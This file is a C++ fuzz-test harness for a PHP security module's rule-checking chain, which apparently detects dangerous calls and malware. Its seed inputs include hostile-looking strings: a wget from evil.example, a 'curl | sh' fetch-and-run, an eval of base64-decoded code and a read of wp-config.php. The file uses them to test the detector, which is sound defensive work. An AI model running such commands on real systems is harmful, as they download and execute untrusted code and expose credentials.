// Random checks through the check chain over the example pack: per-call checks with the rules
// file and with the pd database, the request-start check, the script rules, and the
// predicates that read a result. The pack is built at start-up into a temporary root; the
// rules file is loaded as the global copy and the pd database is mapped beside it, so that
// both per-call paths run in one process. Every result must be one the chain can produce.
//
// Input: a control byte (bit 0 log, bit 1 RCE log mode, bits 2-3 the entry: 0 rules-file
// check, 1 pd check, 2 request-start check, 3 script rules), a level byte and a key byte
// (both signed), a function byte (an index into the example's functions; past the end a name
// taken from the input), a script byte (an index into a few scripts; past the end the script
// taken from the input), then texts separated by NUL bytes: the subject, then up to ten
// parameters (a function or script name taken from the input comes before the subject).
//
// Bit 4 of the control byte also runs the call through the call path (zarn_hooked_call) under
// four keys made from the key and level bytes, against the single-key check asked key by key
// from the same state: result, deciding key and letter queue must be the same.
//
// Every rules-file check is asked again with counting on, which walks every rule of every
// taken group with no index and no memo of pattern answers: result and subject must be the
// same. The memo outlives the input, so inputs in a row test remembered answers too.
//
// Seeds: corpus/check_chain/, written by this target when ZARN_WRITE_FUZZ_SEEDS names a
// folder (run it once with -runs=0).
#include <stdlib.h>
#include <yaml-cpp/yaml.h>

#include <cstdint>
#include <cstdio>
#include <cstring>
#include <filesystem>
#include <string>
#include <vector>

#include "core/foundation/fixed_paths.h"
#include "pack.h"
#include "zarn/context.h"
#include "zarn/counters.h"
#include "zarn/debug_log.h"
#include "zarn/detect.h"
#include "zarn/params.h"
#include "zarn/rules.h"
#include "zarn/settings.h"

namespace {

char g_root[64];
std::string g_pd_path;
std::vector<std::string> g_functions;
std::vector<const uint8_t *> g_records;  // parallel to g_functions; null without a record

const char *const kScripts[] = {
    "/var/www/site/index.php",
    "/var/www/site/wp-content/uploads/2026/x.php",
    "/var/www/site/wp-content/plugins/contact-form/send.php",
    "/var/www/site/legacy/old-upload.php",
    "/tmp/run.php",
    "/var/www/site/wp-admin/includes/class-pclzip.php",
};
constexpr size_t kScriptCount = sizeof kScripts / sizeof *kScripts;

std::string source_path()
{
    std::string here = __FILE__;
    return here.substr(0, here.rfind("/fuzz/")) + "/examples/pack.yaml";
}

void remove_root()
{
    zarn_pd_database_deinit();
    zarn_free_global_copy();
    std::error_code ec;
    std::filesystem::remove_all(g_root, ec);
}

void write_seeds(const char *dir)
{
    auto seed = [](uint8_t control, int8_t level, int8_t key, uint8_t func, uint8_t script,
                   const std::vector<std::string> &texts) {
        std::string out;
        out += (char)control;
        out += (char)level;
        out += (char)key;
        out += (char)func;
        out += (char)script;
        for (size_t i = 0; i < texts.size(); i++)
            out += (i ? std::string(1, '\0') : std::string()) + texts[i];
        return out;
    };
    struct Seed {
        const char *name;
        std::string bytes;
    };
    // Function indexes follow examples/pack.yaml: 0 fopen, 7 eval, 15 system, 20 move_uploaded_file.
    const Seed seeds[] = {
        {"eval_rules", seed(0, 2, 2, 7, 0, {"e|b|", "eval(base64_decode('x'));"})},
        {"eval_pd", seed(4, 2, 2, 7, 0, {"e|b|", "eval(base64_decode('x'));"})},
        {"shell_pd", seed(4 | 1, 5, 4, 15, 4, {"x|e|", "wget http://evil.example/x"})},
        {"shell_rules_rce", seed(2, 5, 4, 15, 4, {"x|", "curl -s http://x/y | sh"})},
        {"fopen_read", seed(4, 2, 0, 0, 1, {"f|", "/var/www/site/wp-config.php", "r"})},
        {"upload", seed(0, 3, 1, 20, 0, {"u|", "/tmp/phpA1", "/var/www/site/x.php"})},
        {"request_start", seed(8 | 1, 2, 0, 0, 1, {""})},
        {"script_rules", seed(12, 0, 0, 13, 2, {"c|", "tcp://smtp.example:25"})},
        {"own_names", seed(4, 0, 0, 200, 200, {"mail", "/var/www/site/uploads/m.php", "m|", "to@example"})},
        {"keys_rules", seed(0x10, 0, 1, 7, 0, {"e|b|", "eval(base64_decode('x'));"})},
        {"keys_pd", seed(0x10 | 4 | 1, 0, 3, 15, 4, {"x|e|", "wget http://evil.example/x"})},
    };
    std::filesystem::create_directories(dir);
    for (const Seed &s : seeds) {
        FILE *f = fopen((std::string(dir) + "/" + s.name).c_str(), "wb");
        if (!f)
            abort();
        fwrite(s.bytes.data(), 1, s.bytes.size(), f);
        fclose(f);
    }
}

void collect_record(const char *name, const void *, int, int, const void *record)
{
    for (size_t i = 0; i < g_functions.size(); i++)
        if (name != nullptr && g_functions[i] == name && g_records[i] == nullptr)
            g_records[i] = (const uint8_t *)record;
}

void check_result_is_sound(const check_result &r, int log)
{
    if (r.reserved != 0)
        abort();
    if (r.verdict == 0) {
        if (log || r.recognizer_code != 0 || r.rule_id != 0 || r.message || r.recognizer || r.rule_class != 0)
            abort();
        return;
    }
    if (r.verdict != 1 || r.recognizer == nullptr)
        abort();
    if (r.recognizer_code == 2) {
        if (!log || r.rule_id != 0 || r.message || strcmp(r.recognizer, "Log recognizer") != 0 || r.rule_class != 0)
            abort();
        return;
    }
    if (r.rule_id == 0 || r.rule_class < 0 || r.rule_class > 2)
        abort();
    // Only the rule's own id makes a hit internal; the RCE log mode, which request text sets,
    // never does.
    if (r.recognizer_code == 4) {
        if (strcmp(r.recognizer, "Common recognizer") != 0 || r.rule_id > 119999)
            abort();
    } else if (r.recognizer_code == 5) {
        if (strcmp(r.recognizer, "Internal recognizer") != 0 || r.rule_id <= 119999)
            abort();
    } else {
        abort();
    }
    if (r.message != nullptr)
        (void)strlen(r.message);
}

}  // namespace

extern "C" int LLVMFuzzerInitialize(int *, char ***)
{
    if (const char *seeds = getenv("ZARN_WRITE_FUZZ_SEEDS"))
        write_seeds(seeds);
    snprintf(g_root, sizeof g_root, "/tmp/zarn-fuzz-chain-XXXXXX");
    if (!mkdtemp(g_root) || zarn_set_root(g_root) != 0)
        abort();
    atexit(remove_root);
    YAML::Node source = YAML::LoadFile(source_path());
    for (const YAML::Node &f : source["functions"])
        g_functions.push_back(f["name"].as<std::string>());
    g_records.assign(g_functions.size(), nullptr);

    // The rules file and script rules under the root; the pd database in a folder of its own,
    // mapped through an explicit path so that it does not take the rules file's place.
    packer::PackOptions o;
    o.outroot = g_root;
    o.mmap = false;
    o.only = {"rules", "script-rules", "marks"};
    o.marks_dir = std::string(g_root) + "/marks";
    packer::write_pack(source, o);
    packer::PackOptions pd;
    pd.outroot = std::string(g_root) + "/pd";
    pd.only = {"pd"};
    packer::write_pack(source, pd);
    g_pd_path = pd.outroot + ZARN_PATH_PD_DEFAULT;
    FILE *lock = fopen((std::string(g_root) + ZARN_PATH_LOCK_FILE).c_str(), "w");
    if (!lock)
        abort();
    fclose(lock);
    if (zarn_make_global_copy(nullptr) != 0 || database_version != 0 || global_copy == nullptr)
        abort();
    zarn_pd_set_v2_database_paths(g_pd_path.c_str(), g_pd_path.c_str());
    if (zarn_pd_database_init() != 1)
        abort();
    if (zarn_pd_database_func_foreach(collect_record) != 1)
        abort();
    static std::string marks = o.marks_dir;
    zarn_set_malware_directory_config(marks.c_str());
    return 0;
}

// The call path under keys against the single-key checks asked one by one; aborts when they
// differ. The queue starts as queued (one letter or none) for both.
void compare_call_path(const std::string &func, const uint8_t *record, char first, int level, int key, int log,
                       int rce)
{
    char info[3];
    if (record != nullptr)
        zarn_pd_database_make_info(record, info);
    else if (zarn_is_function_hooked(func.c_str(), info) == nullptr)
        return;
    const int32_t keys[4] = {key, key + 1, level, -key};
    auto start = [&] {
        zarn_queue_buffer_init(0);
        if (first)
            zarn_queue_buffer_add(first);
        rce_log_mode = rce;
    };
    start();
    zarn_queue_buffer_add((unsigned char)info[0]);
    char *subject = const_cast<char *>(zarn_queue_buffer_string());
    int flags = zarn_get_params_flags(info);
    if (flags)
        zarn_param_check(subject, nullptr, flags);
    uint64_t len = zarn_queue_buffer_string_len();
    check_result want;
    int want_key = -1;
    for (int k = 0; k < 4; ++k) {
        int log_now = k == 3 ? log : 0;
        if (record != nullptr)
            zarn_pd_database_check(&want, record, subject, len, log_now, level, keys[k]);
        else
            zarn_check_chain(0, &want, log_now, func.c_str(), subject, len, level, keys[k]);
        if (want.verdict) {
            if (want.recognizer_code != ZARN_RECOGNIZER_LOG)
                want_key = k;
            break;
        }
    }
    std::string want_queue = zarn_queue_buffer_string();

    start();
    zarn_call c{};
    c.func_name = func.c_str();
    c.record = record;
    memcpy(c.info, info, 3);
    c.keys = keys;
    c.key_count = 4;
    c.level = level;
    c.log = log;
    c.action = 1;
    check_result got;
    zarn_hooked_call(&c, &got);
    if (memcmp(&got, &want, sizeof got) != 0 || c.key_index != want_key || want_queue != zarn_queue_buffer_string())
        abort();
}

extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size)
{
    if (size < 5)
        return 0;
    const uint8_t control = data[0];
    const int level = (int8_t)data[1];
    const int key = (int8_t)data[2];
    const uint8_t func_index = data[3];
    const uint8_t script_pick = data[4];
    const int log = control & 1;

    std::vector<std::string> texts;
    std::string cur;
    for (size_t i = 5; i < size; i++) {
        if (data[i] == 0) {
            texts.push_back(cur);
            cur.clear();
        } else {
            cur += (char)data[i];
        }
    }
    texts.push_back(cur);
    size_t next = 0;
    auto take = [&]() { return next < texts.size() ? texts[next++] : std::string(); };

    std::string func;
    const uint8_t *record = nullptr;
    if (func_index < g_functions.size()) {
        func = g_functions[func_index];
        record = g_records[func_index];
    } else {
        func = take();
    }
    std::string script = script_pick < kScriptCount ? std::string(kScripts[script_pick]) : take();
    std::string subject = take();

    zarn_set_cur_php_fname(nullptr, nullptr, 1);
    zarn_set_cur_php_fname(script.c_str(), nullptr, 1);
    zarn_free_func_params_new();
    // The parameters are captured from texts itself, which outlives the checks: a value
    // longer than its buffer is read there whole.
    for (int i = 0; i < 10 && next < texts.size(); i++, next++)
        zarn_add_func_param_new(texts[next].c_str(), texts[next].size(), nullptr);
    zarn_queue_buffer_init(0);
    if (!subject.empty())
        zarn_queue_buffer_add(subject[0]);
    rce_log_mode = (control >> 1) & 1;

    check_result r;
    std::vector<char> buf(subject.begin(), subject.end());
    buf.push_back('\0');
    switch ((control >> 2) & 3) {
    case 0: {
        std::vector<char> plain = buf;
        zarn_check_chain(0, &r, log, func.c_str(), buf.data(), subject.size(), level, key);
        check_result_is_sound(r, log);
        check_result counted;
        zarn_counter_saver_set_active(1, 1);
        zarn_check_chain(0, &counted, log, func.c_str(), plain.data(), subject.size(), level, key);
        zarn_counter_saver_set_active(0, 0);
        zarn_counter_saver_reset();
        if (memcmp(&counted, &r, sizeof r) != 0 || plain != buf)
            abort();
        break;
    }
    case 1:
        if (record == nullptr)
            break;
        zarn_pd_database_check(&r, record, buf.data(), subject.size(), log, level, key);
        check_result_is_sound(r, log);
        break;
    case 2:
        zarn_check_chain_rinit(&r, log, level, key, script.c_str());
        check_result_is_sound(r, log);
        break;
    default: {
        const uint8_t *rule = zarn_script_default_recognizer(func.c_str(), buf.data(), subject.size());
        memset(&r, 0, sizeof r);
        (void)rule;
        break;
    }
    }
    // Internal hits and hits of log-only rules are said, never acted on.
    if (zarn_result_action(&r, 3) != (r.recognizer_code == 5 || r.action == ZARN_ACTION_LOG_ONLY ? 0 : 3))
        abort();
    if ((control & 0x10) && ((control >> 2) & 3) <= 1)
        compare_call_path(func, ((control >> 2) & 3) == 1 ? record : nullptr, subject.empty() ? '\0' : subject[0],
                          level, key, log, (control >> 1) & 1);
    (void)zarn_check_open_read(func.c_str(), nullptr, 4, r.rule_id);
    (void)zarn_check_null_file_size(take().c_str());
    (void)zarn_precheck_params_for_inclusion_rinit(script.c_str());
    rce_log_mode = 0;
    zarn_free_func_params_new();
    return 0;
}
